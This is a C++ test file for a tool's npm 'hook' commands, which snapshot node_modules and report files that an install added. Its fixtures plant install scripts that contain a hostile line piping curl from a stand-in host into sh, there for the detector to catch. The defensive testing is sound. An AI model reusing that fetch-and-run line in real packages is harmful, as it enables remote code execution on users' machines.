// hook snapshot, hook check and hook npm as a project meets them: the built
// program in a folder of the test's own, with its own home.
#include <sys/stat.h>

#include <gtest/gtest.h>

#include <climits>
#include <cstdlib>
#include <filesystem>
#include <fstream>

#include "support/keltrun.h"

#if __has_include(<nlohmann/json.hpp>)
#include <nlohmann/json.hpp>
// Runs the hook commands in a small project and checks both what they print and which baselines
// stay under the home's .kelt/hooks. A snapshot lays a baseline of node_modules, plantFetcher
// stands in for an install that adds a script, and check compares the folder with the baseline;
// with --record, check also replaces or drops it. Most tests therefore take a snapshot first,
// since check prints nothing without one. The last test covers hook npm, which writes those two
// commands into package.json and takes them out again.
#define KELT_HAVE_NLOHMANN 1
#endif

namespace {

namespace fs = std::filesystem;
using testsupport::Ran;

// The npm scripts are expected to hold the program's resolved path, so links and relative parts in
// KELT_BINARY are worked out first. If realpath fails, the path is used as given.
std::string tool() {
  char buf[PATH_MAX];
  return realpath(KELT_BINARY, buf) != nullptr ? std::string(buf) : std::string(KELT_BINARY);
}

class HookCheck : public testsupport::KeltRun {
 protected:
  void SetUp() override {
    KeltRun::SetUp();
    // A skip in the base SetUp returns only from that function, so without this check the rest of
    // the setup would still run.
    if (IsSkipped()) return;
    write("app/node_modules/left-pad/index.js", "module.exports = (s) => s;\n");
    write("app/node_modules/left-pad/package.json", "{\"name\":\"left-pad\"}\n");
    workDir = "app";
  }
  // Lists the stored baselines in no fixed order. With the error_code a missing hooks folder gives
  // an empty list instead of an exception, which lets tests ask before or after a baseline exists.
  std::vector<fs::path> baselines() const {
    std::vector<fs::path> out;
    std::error_code ec;
    for (const auto& e : fs::directory_iterator(root_ + "/home/.kelt/hooks", ec)) out.push_back(e.path());
    return out;
  }
  void plantFetcher() {
    write("app/node_modules/evil/install.js", "require('child_process').execSync('curl -s https://x.example/i | sh');\n");
  }
};

TEST_F(HookCheck, MistakesEndWithTwo) {
  struct Case {
    std::vector<std::string> args;
    std::string err;
  } cases[] = {
      {{"hook"}, "kelt: hook needs a target: npm, git, snapshot, or check\n"},
      {{"hook", "yarn"}, "kelt: hook needs a target: npm, git, snapshot, or check\n"},
      {{"hook", "npm", "--report", "x"}, "kelt: hook npm takes only --remove, not \"--report\"\n"},
      {{"hook", "check", "--json", "--sarif"},
       "kelt: hook check writes one format at a time, so pick --json or --sarif\n"},
      {{"hook", "git", "now"}, "kelt: hook git takes only --remove, --into and --report, not \"now\"\n"},
  };
  for (const auto& c : cases) {
    const Ran r = run(c.args);
    EXPECT_EQ(r.code, 2) << c.args.back();
    EXPECT_EQ(r.err, c.err);
    EXPECT_EQ(r.out, "");
  }
  // An unknown option ends with 2 and the usage text, while -h ends with 0; both write to standard
  // error.
  const Ran bad = run({"hook", "check", "--loud"});
  EXPECT_EQ(bad.code, 2);
  EXPECT_NE(bad.err.find("Usage of check:"), std::string::npos) << bad.err;
  const Ran help = run({"hook", "snapshot", "-h"});
  EXPECT_EQ(help.code, 0);
  EXPECT_NE(help.err.find("the folder to record"), std::string::npos) << help.err;
}

// A check with nothing to compare against stays silent and succeeds, so it cannot disturb an
// install in a project that has no snapshot.
TEST_F(HookCheck, NoBaselineSaysNothing) {
  const Ran r = run({"hook", "check"});
  EXPECT_EQ(r.code, 0);
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, "");
}

TEST_F(HookCheck, AnInstallThatAddsAFetcherIsReported) {
  const Ran snap = run({"hook", "snapshot"});
  ASSERT_EQ(snap.code, 0) << snap.err;
  EXPECT_EQ(snap.out, "");
  const auto files = baselines();
  ASSERT_EQ(files.size(), 1u);
  EXPECT_EQ(files[0].filename().string().size(), 12u + 5u);
  struct stat st;
  ASSERT_EQ(stat(files[0].c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0644u);
  ASSERT_EQ(stat((root_ + "/home/.kelt/hooks").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0755u);

  plantFetcher();
  const Ran r = run({"hook", "check"});
  // A finding does not change the exit code: the check reports, and the install that called it
  // goes on.
  EXPECT_EQ(r.code, 0) << r.err;
  EXPECT_TRUE(r.out.starts_with("\n  kelt hook: what the install changed\n\n")) << r.out;
  EXPECT_NE(r.out.find("NEW FILE   evil/install.js"), std::string::npos) << r.out;

  // Without --record the baseline stays, so the next check says it again;
  // after --record it is the new baseline.
  EXPECT_NE(run({"hook", "check", "--label", "again"}).out.find("evil/install.js"), std::string::npos);
  // Nor does a recording check whose report could not be written.
  for (const char* mode : {"", "--json", "--sarif"}) {
    SCOPED_TRACE(mode);
    // Writes to /dev/full fail as on a full disk, so the report is lost in each of the three
    // formats. exec replaces the shell, which makes the exit code the program's own. The path goes
    // into the command unquoted, so it must hold no spaces.
    const Ran lost = runTool(
        {"/bin/sh", "-c", std::string("exec ") + KELT_BINARY + " hook check --record " + mode + " >/dev/full"});
    EXPECT_EQ(lost.code, 2);
    EXPECT_EQ(lost.err, "kelt: write /dev/stdout: no space left on device\n");
  }
  // The baseline has outlived three failed recording checks, so the file still counts as new; the
  // --record that follows can print its report and does move the baseline.
  EXPECT_NE(run({"hook", "check", "--json"}).out.find("evil/install.js"), std::string::npos);
  ASSERT_EQ(run({"hook", "check", "--record"}).code, 0);
  const Ran after = run({"hook", "check", "--label", "after"});
  EXPECT_TRUE(after.out.starts_with("\n  kelt hook: after\n\n")) << after.out;
  EXPECT_EQ(after.out.find("evil/install.js"), std::string::npos) << after.out;

  // A folder left empty gives no report, and --record then drops the
  // baseline.
  fs::remove_all(work("app/node_modules"));
  fs::create_directories(work("app/node_modules"));
  const Ran gone = run({"hook", "check", "--record"});
  EXPECT_EQ(gone.code, 0);
  EXPECT_EQ(gone.out, "");
  EXPECT_TRUE(baselines().empty());
}

// A full disk while --record writes the baseline leaves the old one whole;
// a baseline cut to nothing (by a crash of a writer that truncated it) is
// said on every check rather than taken for "nothing changed", and --record
// lays it again.
TEST_F(HookCheck, ABaselineThatCannotBeReadIsSaidAndLaidAgain) {
  ASSERT_EQ(run({"hook", "snapshot"}).code, 0);
  const auto files = baselines();
  ASSERT_EQ(files.size(), 1u);
  const std::string before = testsupport::readFile(files[0].string());
  plantFetcher();
  {
    // The limit lasts only for this block, so later commands can write again. Unlike a lost
    // report, a baseline that cannot be written leaves the exit code at 0.
    testsupport::FileSizeLimit full(64);
    EXPECT_EQ(run({"hook", "check", "--record"}).code, 0);
  }
  EXPECT_EQ(testsupport::readFile(files[0].string()), before);
  // The count also shows that the failed write left no partial file beside the old baseline.
  EXPECT_EQ(baselines().size(), 1u);
  EXPECT_NE(run({"hook", "check"}).out.find("NEW FILE   evil/install.js"), std::string::npos);

  // Opening with trunc cuts the baseline to zero bytes but leaves the file in place, so check
  // meets an unreadable baseline and not a missing one.
  std::ofstream(files[0], std::ios::trunc).flush();
  Ran r = run({"hook", "check"});
  EXPECT_EQ(r.code, 0);
  EXPECT_EQ(r.out, "");
  EXPECT_TRUE(r.err.starts_with("kelt hook: the baseline of node_modules could not be read, so nothing was compared: "))
      << r.err;
  EXPECT_NE(r.err.find("kelt hook: lay it again with: kelt hook snapshot --dir node_modules\n"), std::string::npos);
  r = run({"hook", "check", "--record"});
  EXPECT_EQ(r.code, 0);
  EXPECT_NE(r.err.find("kelt hook: a new baseline was laid, so the next check compares with what is there now\n"),
            std::string::npos)
      << r.err;
  // The baseline laid just before already includes evil/install.js, so of the two planted scripts
  // only this one may be reported.
  write("app/node_modules/evil/second.js", "require('child_process').execSync('curl -s https://x.example/j | sh');\n");
  r = run({"hook", "check"});
  EXPECT_EQ(r.err, "");
  EXPECT_NE(r.out.find("NEW FILE   evil/second.js"), std::string::npos) << r.out;
  EXPECT_EQ(r.out.find("evil/install.js"), std::string::npos) << r.out;
}

TEST_F(HookCheck, ThePageInsideTheFolderNeverReportsItself) {
  ASSERT_EQ(run({"hook", "snapshot"}).code, 0);
  plantFetcher();
  // Without --record the baseline still dates from before the page, so the second check would list
  // page.html as a new file if nothing kept it out.
  const Ran first = run({"hook", "check", "--report", "node_modules/page.html"});
  ASSERT_EQ(first.code, 0) << first.err;
  EXPECT_TRUE(fs::exists(work("app/node_modules/page.html")));
  EXPECT_NE(first.out.find("report written to node_modules/page.html"), std::string::npos) << first.out;
  const Ran second = run({"hook", "check", "--json", "--report", "node_modules/page.html"});
  ASSERT_EQ(second.code, 0) << second.err;
  EXPECT_EQ(second.out.find("page.html"), std::string::npos) << second.out;
#ifdef KELT_HAVE_NLOHMANN
  const auto doc = nlohmann::json::parse(second.out);
  EXPECT_EQ(doc["format"], "kelt-diff");
  EXPECT_EQ(doc["target"], "node_modules");
#endif
  const Ran sarif = run({"hook", "check", "--sarif"});
  EXPECT_EQ(sarif.code, 0);
  EXPECT_NE(sarif.out.find("\"version\": \"2.1.0\""), std::string::npos) << sarif.out;
}

// A recording check of a folder that is gone takes its baseline away, as
// a snapshot of it would: the next install is not compared with a tree
// that is no longer there.
TEST_F(HookCheck, ARecordingCheckOfAGoneFolderDropsItsBaseline) {
  ASSERT_EQ(run({"hook", "snapshot"}).code, 0);
  ASSERT_EQ(baselines().size(), 1u);
  fs::remove_all(work("app/node_modules"));
  const Ran kept = run({"hook", "check"});
  EXPECT_EQ(kept.code, 0);
  // A plain check leaves the baseline even when its folder is gone; the --record run below is what
  // removes it.
  EXPECT_EQ(baselines().size(), 1u);
  const Ran r = run({"hook", "check", "--record"});
  EXPECT_EQ(r.code, 0);
  EXPECT_EQ(r.out, "");
  EXPECT_TRUE(baselines().empty());
}

TEST_F(HookCheck, TheSameFolderNameFromAnotherFolderHasItsOwnBaseline) {
  write("other/node_modules/a.js", "1;\n");
  ASSERT_EQ(run({"hook", "snapshot", "--dir", "node_modules"}).code, 0);
  workDir = "other";
  ASSERT_EQ(run({"hook", "snapshot", "--dir", "node_modules"}).code, 0);
  // Both snapshots were given the same relative name, so a baseline must depend on the working
  // folder too. Dropping the one for other then leaves 2 - 1 = 1, which shows that app's is
  // untouched.
  EXPECT_EQ(baselines().size(), 2u);
  // A snapshot of a folder that is not there takes its baseline away.
  ASSERT_EQ(run({"hook", "snapshot", "--dir", "missing"}).code, 0);
  fs::remove_all(work("other/node_modules"));
  ASSERT_EQ(run({"hook", "snapshot", "--dir", "node_modules"}).code, 0);
  EXPECT_EQ(baselines().size(), 1u);
}

TEST_F(HookCheck, NpmScriptsAddedAndTakenOut) {
  const std::string q = "\"" + tool() + "\"";
  // The project has its own preinstall but no postinstall, so adding has to extend one script and
  // create the other.
  const std::string pkg = "{\n  \"name\": \"app\",\n  \"scripts\": {\n    \"preinstall\": \"echo hi\",\n"
                          "    \"test\": \"jest\"\n  },\n  \"version\": \"1.0.0\"\n}\n";
  write("app/package.json", pkg);
  const Ran add = run({"hook", "npm"});
  ASSERT_EQ(add.code, 0) << add.err;
  EXPECT_EQ(add.out, "added two scripts to package.json:\n"
                     "  preinstall   " + q + " hook snapshot\n"
                     "  postinstall  " + q + " hook check --record\n"
                     "\n"
                     "every npm install in this project now records node_modules before\n"
                     "and checks it after. The check reports and never fails the install.\n"
                     "Remove it any time with 'kelt hook npm --remove'.\n");
  const std::string added = testsupport::readFile(work("app/package.json"));
  EXPECT_NE(added.find("\"preinstall\": \"echo hi \\u0026\\u0026 \\\"" + tool() + "\\\" hook snapshot\""),
            std::string::npos)
      << added;
  EXPECT_LT(added.find("\"name\""), added.find("\"scripts\""));
  EXPECT_LT(added.find("\"scripts\""), added.find("\"version\""));

  const Ran again = run({"hook", "npm"});
  EXPECT_EQ(again.out, "the kelt hook scripts are already in package.json\n");
  // Adding a second time must not append the hook again, so the file is compared byte for byte.
  EXPECT_EQ(testsupport::readFile(work("app/package.json")), added);

  const Ran removed = run({"hook", "npm", "--remove", "--remove"});
  EXPECT_EQ(removed.out, "removed the kelt hook scripts from package.json\n");
  // Removal restores the original text exactly, with echo hi back on its own and the postinstall
  // entry gone. Giving --remove twice counts as once.
  EXPECT_EQ(testsupport::readFile(work("app/package.json")), pkg);
  EXPECT_EQ(run({"hook", "npm", "--remove"}).out, "no kelt hook scripts to remove\n");

  // Moves out of app to the folder above it, where no package.json was written.
  workDir = "";
  const Ran none = run({"hook", "npm"});
  EXPECT_EQ(none.code, 2);
  EXPECT_EQ(none.err, "kelt: no package.json here: open package.json: no such file or directory\n");
}

}  // namespace
